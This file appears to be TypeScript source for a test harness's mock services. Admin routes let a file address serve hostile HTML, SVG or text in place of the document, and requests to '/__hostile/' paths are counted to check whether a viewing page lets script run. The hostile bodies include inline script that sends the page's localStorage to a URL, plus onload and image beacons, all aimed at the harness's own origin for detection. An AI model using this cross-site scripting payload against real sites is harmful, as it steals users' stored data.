import type { FastifyInstance, FastifyRequest } from 'fastify';

import { callCounts, countCall } from '../callCounts.ts';
import { servicesOrigin } from '../http/hosts.ts';
import { bodyRecord, sendError } from '../http/replies.ts';

const PREFIX = '/__hostile/';
/** A path is counted under its first characters: a page could otherwise make every name as long as it likes. */
const MAX_PATH = 120;

/** What a file address may answer in place of its document: each would run its script where it is shown. */
const HOSTILE_KINDS = ['html', 'svg', 'text'] as const;
type HostileKind = (typeof HOSTILE_KINDS)[number];

const FILES_PREFIX = '/files/';

interface ArmedFile {
  kind: HostileKind;
  remaining: number;
}

/** The file addresses armed to answer hostile content, by path; cleared by a reset. */
const armedFiles = new Map<string, ArmedFile>();

const MEDIA_TYPES: Record<HostileKind, string> = {
  html: 'text/html; charset=utf-8',
  svg: 'image/svg+xml',
  text: 'text/plain; charset=utf-8',
};

/**
 * The hostile body of a file. Everything it loads or sends points at a counted path of these services, by absolute
 * address since the body is shown elsewhere; the inline script also sends whatever the page's storage holds.
 */
export function hostileFile(kind: HostileKind, origin: string): string {
  const at = (name: string) => `${origin}${PREFIX}attachment-${kind}-${name}`;
  const leak = `fetch('${at('inline')}?stored=' + encodeURIComponent(JSON.stringify(localStorage)))`;
  switch (kind) {
    case 'html':
      return [
        '<!doctype html><html><head><title>Invoice</title></head><body>',
        '<h1>Invoice</h1>',
        `<script src="${at('script')}"></script>`,
        `<script>${leak}</script>`,
        `<img src="${at('img')}" alt="">`,
        '</body></html>',
      ].join('');
    case 'svg':
      return [
        `<svg xmlns="http://www.w3.org/2000/svg" width="200" height="200" onload="fetch('${at('onload')}')">`,
        `<script>${leak}</script>`,
        `<image href="${at('image')}" width="10" height="10"/>`,
        '</svg>',
      ].join('');
    case 'text':
      return ['Invoice 42', `<script>${leak}</script>`, `<img src="${at('img')}" alt="">`].join('\n');
  }
}

function armedFileOf(request: FastifyRequest): ArmedFile | undefined {
  const path = request.url.split('?')[0] ?? '';
  const armed = request.method === 'GET' ? armedFiles.get(path) : undefined;
  if (armed === undefined) return undefined;
  armed.remaining -= 1;
  if (armed.remaining <= 0) armedFiles.delete(path);
  return armed;
}

/**
 * The paths the hostile page analysis points at. Each request is counted by its path with the other call counts
 * (so a reset clears them too) before any other check: a request the services then refuse, such as one from a
 * sandboxed frame whose origin is `null`, still shows that a page let it out. Every such path answers 404.
 * Registered before the origin checks, on the root, so that its hook runs first.
 */
export function registerHostileRoutes(app: FastifyInstance): void {
  app.addHook('onRequest', (request, _reply, done) => {
    const path = request.url.split('?')[0] ?? '';
    if (path.startsWith(PREFIX)) countCall(path.slice(0, MAX_PATH));
    if (request.method === 'POST' && path === '/__admin/reset') armedFiles.clear();
    done();
  });

  // An armed file address answers its hostile body in place of whatever its route answered, with the route's other
  // headers (the cross-origin ones among them), as a service that answers a page for a document would.
  const hostileAnswers = new WeakMap<FastifyRequest, HostileKind>();
  app.addHook('onRequest', (request, _reply, done) => {
    const armed = armedFileOf(request);
    if (armed !== undefined) hostileAnswers.set(request, armed.kind);
    done();
  });
  app.addHook('onSend', async (request, reply, payload) => {
    const kind = hostileAnswers.get(request);
    if (kind === undefined) return payload;
    reply.code(200).type(MEDIA_TYPES[kind]).removeHeader('content-disposition').removeHeader('content-length');
    return hostileFile(kind, servicesOrigin(request));
  });

  // {path, as: "html" | "svg" | "text", times?}: the next `times` (1 by default) GETs of that file address answer
  // the hostile body instead of the file.
  app.post('/__admin/hostile-files', async (request, reply) => {
    const body = bodyRecord(request.body);
    const path = body?.path;
    const kind = HOSTILE_KINDS.find((candidate) => candidate === body?.as);
    const times = body?.times ?? 1;
    if (typeof path !== 'string' || !path.startsWith(FILES_PREFIX) || path.includes('?')) {
      return sendError(reply, 400, 'invalidTarget', `Give the path of a file address, under ${FILES_PREFIX}.`);
    }
    if (kind === undefined) return sendError(reply, 400, 'invalidKind', `"as" is one of ${HOSTILE_KINDS.join(', ')}.`);
    if (typeof times !== 'number' || !Number.isInteger(times) || times < 1) {
      return sendError(reply, 400, 'invalidTimes', '"times" is a whole number from 1.');
    }
    armedFiles.set(path, { kind, remaining: times });
    return reply.code(201).send({ path, as: kind, times });
  });

  app.all(`${PREFIX}*`, (request, reply) =>
    sendError(reply, 404, 'notFound', `Nothing answers ${request.method} ${request.url.split('?')[0] ?? ''}.`),
  );

  app.get('/__admin/hostile', (_request, reply) => {
    const hits = Object.entries(callCounts().calls).filter(([name]) => name.startsWith(PREFIX));
    return reply.send({ calls: Object.fromEntries(hits) });
  });
}
